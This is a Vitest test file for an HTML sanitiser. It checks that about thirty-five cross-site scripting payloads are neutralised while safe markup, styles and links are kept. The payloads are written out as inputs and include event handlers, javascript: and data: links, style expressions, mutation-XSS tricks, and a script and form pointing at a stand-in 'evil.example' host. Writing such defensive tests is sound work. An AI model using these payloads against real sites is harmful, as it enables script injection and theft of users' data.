// Parsing hostile markup must not make the test window fetch what it names.
// @vitest-environment-options {"settings":{"disableCSSFileLoading":true,"disableJavaScriptFileLoading":true,"handleDisabledFileLoadingAsSuccess":true}}
import { describe, expect, it } from 'vitest'
import '@/test/node-name'
import { sanitizeHtml, withFullWidthImages } from './html'

/**
 * Any of these elements in the output is a failure, whatever its attributes. The list is kept
 * apart from the sanitiser's FORBID_TAGS and also names script, svg and math, which that list
 * leaves to the HTML profile.
 */
const DANGEROUS_TAGS = 'script, iframe, frame, object, embed, form, input, button, base, meta, link, style, svg, math, textarea, select'
/**
 * srcset is in this list, while the sanitiser handles it in a branch of its own, one candidate at
 * a time.
 */
const URL_ATTRS = ['href', 'src', 'srcset', 'action', 'formaction', 'poster', 'background', 'xlink:href', 'data']

/** Everything in the output that a browser could execute or navigate with. */
function executableParts(html: string): string[] {
  // A template's content is inert, so parsing the output to inspect it neither runs nor loads what
  // it holds.
  const box = document.createElement('template')
  box.innerHTML = html
  const found: string[] = []
  for (const el of box.content.querySelectorAll(DANGEROUS_TAGS)) found.push(`<${el.nodeName.toLowerCase()}>`)
  for (const el of box.content.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Browsers skip tabs and line breaks inside an address, so they are removed before the
      // scheme is looked for: "jav", a tab and "ascript:alert(1)" become "javascript:alert(1)".
      const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${name}=`)
      if (URL_ATTRS.includes(name) && /(javascript|vbscript|data):/.test(value)) {
        // The one exception mirrors safeUrl: a data:image/ address is accepted as the src of an
        // IMG, and nowhere else.
        if (!(el.nodeName === 'IMG' && name === 'src' && value.startsWith('data:image/'))) found.push(`${name}=${value}`)
      }
      // Stricter than a search for scripts: a url( counts as a finding even when it points at a
      // plain picture, since a style must not fetch anything.
      if (name === 'style' && /expression|url\(|javascript/.test(value)) found.push(`style=${value}`)
      if (name === 'http-equiv') found.push(name)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  // Each row is a label for the test name and a piece of markup. Harmless remains, such as the
  // paragraph beside the script tag, may stay, because the check looks at what could run or
  // navigate and not at the exact output.
  it.each([
    ['a script tag', '<p>hi</p><script>alert(1)</script>'],
    ['an upper-case script tag', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
    ['an image error handler', '<img src=x onerror="alert(1)">'],
    ['an svg load handler', '<svg onload=alert(1)><circle r="1"/></svg>'],
    ['a body load handler', '<body onload=alert(1)><p>x</p></body>'],
    ['a javascript link', '<a href="javascript:alert(1)">go</a>'],
    ['a mixed-case javascript link', '<a href=" JaVaScRiPt:alert(1)">go</a>'],
    ['an entity-encoded javascript link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">go</a>'],
    ['a tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">go</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">go</a>'],
    ['a data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>'],
    ['a data:text/html picture', '<img src="data:text/html,<script>alert(1)</script>">'],
    ['a javascript picture', '<img src="javascript:alert(1)">'],
    ['a javascript srcset', '<img src="https://a.example/x.png" srcset="https://a.example/x.png 1x, javascript:alert(1) 2x">'],
    ['a frame', '<iframe src="about:blank"></iframe>'],
    ['an srcdoc frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
    ['a form', '<form action="https://evil.example/steal"><input name="p"><button formaction="javascript:alert(1)">ok</button></form>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a style element', '<style>@import url(javascript:alert(1)); body{background:red}</style><p>x</p>'],
    ['a style expression', '<div style="width: expression(alert(1))">x</div>'],
    ['a javascript background in a style', '<p style="background: url(javascript:alert(1))">x</p>'],
    ['an escaped expression in a style', '<p style="width: e\\xpression(alert(1))">x</p>'],
    ['a commented expression in a style', '<p style="width: expr/**/ession(alert(1))">x</p>'],
    ['a legacy table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
    ['a video poster', '<video poster="javascript:alert(1)"></video>'],
    ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['svg mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['a form inside math', '<math><mi><form><mglyph><style></math><img src onerror=alert(1)>'],
    ['handlers inside unknown elements', '<x-a><x-b><img src=x onerror=alert(1)></x-b></x-a>'],
    ['handlers inside a removed object', '<object><p onclick="alert(1)">a</p><embed src="javascript:alert(1)"></object>'],
    ['an svg use of a data address', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
  ])('should leave nothing executable of %s', (_name, input) => {
    // Comparing with an empty list, not a flag, makes a failing case print the very parts that
    // were left over.
    expect(executableParts(sanitizeHtml(input))).toEqual([])
  })

  // These guard against a sanitiser that is too strict. The inline styles are written as
  // "property: value" joined by "; " with no semicolon at the end, because safeStyle rebuilds them
  // in that form and the comparison is exact.
  it.each([
    ['a paragraph with inline formatting', '<p>Hello <strong>bold</strong> <em>it</em><br><span>s</span></p>'],
    ['headings and lists', '<h2>Title</h2><ul><li>one</li></ul><ol><li>two</li></ol>'],
    ['a table', '<table><thead><tr><th>a</th></tr></thead><tbody><tr><td colspan="2">b</td></tr></tbody></table>'],
    ['an https picture', '<img src="https://img.example/a.png" alt="a">'],
    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a safe inline style', '<p style="text-align: center; color: #333; font-size: 14px">x</p>'],
    ['a picture width style', '<img src="https://img.example/a.png" style="width: 100%; margin-top: 5px; margin-bottom: 5px">'],
    ['a colour function', '<span style="color: rgb(255, 0, 0)">red</span>'],
  ])('should keep %s', (_name, input) => {
    const box = document.createElement('template')
    // The input goes through the parser as well, so that differences made by parsing and
    // serialising alone do not count as changes by the sanitiser.
    box.innerHTML = input
    expect(sanitizeHtml(input)).toBe(box.innerHTML)
  })

  it('should open links outside the app without handing over the app window', () => {
    // The first link asks for _self and must be overruled. The second has no href, so it leads
    // nowhere and the hook leaves it without a target.
    const out = sanitizeHtml('<a href="https://a.example/x" target="_self">x</a><a name="top">t</a>')
    const box = document.createElement('template')
    box.innerHTML = out
    const [link, anchor] = Array.from(box.content.querySelectorAll('a'))
    expect(link.getAttribute('href')).toBe('https://a.example/x')
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(anchor.hasAttribute('target')).toBe(false)
  })

  it('should keep the safe declarations of a style and drop the rest', () => {
    // position is not a permitted property. background is, but its value calls url(, which is not
    // among the permitted functions. The two declarations left are joined again with "; ".
    expect(sanitizeHtml('<p style="color: red; position: fixed; background: url(https://x.example/a.png); text-align: right">x</p>')).toBe(
      '<p style="color: red; text-align: right">x</p>',
    )
  })

  // The last row already carries the prefix and must not get a second one. If every pass added
  // another, the output would never settle and sanitizeHtml would end with an empty text.
  it.each([
    ['an id', '<img id="lanheHost" src="https://img.example/a.png">', 'id'],
    ['a name', '<img name="lanheHost" src="https://img.example/a.png">', 'name'],
    ['an id of a link', '<a id="__homeFirstRequests" href="https://a.example/">x</a>', 'id'],
    ['an already prefixed id', '<p id="user-content-lanheHost">x</p>', 'id'],
  ])('should keep %s from naming a property of the window', (_name, input, attr) => {
    const box = document.createElement('template')
    box.innerHTML = sanitizeHtml(input)
    const el = box.content.firstElementChild!
    expect(el.getAttribute(attr)).toMatch(/^user-content-(lanheHost|__homeFirstRequests)$/)
  })

  it('should drop event handlers before it parses, without touching text or quoted values that read like one', () => {
    // The second handler is in upper case and follows a slash instead of a space, which also
    // separates attributes.
    expect(sanitizeHtml('<img src="https://img.example/a.png" onerror="x()"/ONLOAD=y()>')).toBe('<img src="https://img.example/a.png">')
    // Three look-alikes in one go: "onclick=2" sits in a quoted title and "onclick=3" in plain
    // text, so both stay, while onmouseover directly after a closing quote is a real attribute and
    // goes.
    expect(sanitizeHtml('<p onclick=1 title="switch onward onclick=2">online onclick=3</p><p class=\'a\'onmouseover="4">b</p>')).toBe(
      '<p title="switch onward onclick=2">online onclick=3</p><p class="a">b</p>',
    )
  })

  // An object with an html field is not unwrapped: whatever is not a string counts as no text.
  it.each([[undefined], [null], [42], [{ html: '<p>x</p>' }], ['']])('should give an empty text for %j', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })
})

describe('withFullWidthImages', () => {
  it('should set every picture of an article to the full width with 5-pixel margins above and below', () => {
    // The first picture brings a width of its own, 30px, which must give way to 100%; the second
    // has no style at all.
    const out = withFullWidthImages('<p>a<img src="https://x/1.png" style="width:30px;border:1px solid red"></p><img src="https://x/2.png">')
    const doc = new DOMParser().parseFromString(out, 'text/html')
    const imgs = [...doc.querySelectorAll('img')]
    // Without this count the loop below would pass on an output that had lost its pictures.
    expect(imgs).toHaveLength(2)
    for (const img of imgs) {
      expect(img.style.width).toBe('100%')
      expect(img.style.marginTop).toBe('5px')
      expect(img.style.marginBottom).toBe('5px')
    }
    expect(withFullWidthImages(null)).toBe('')
  })
})
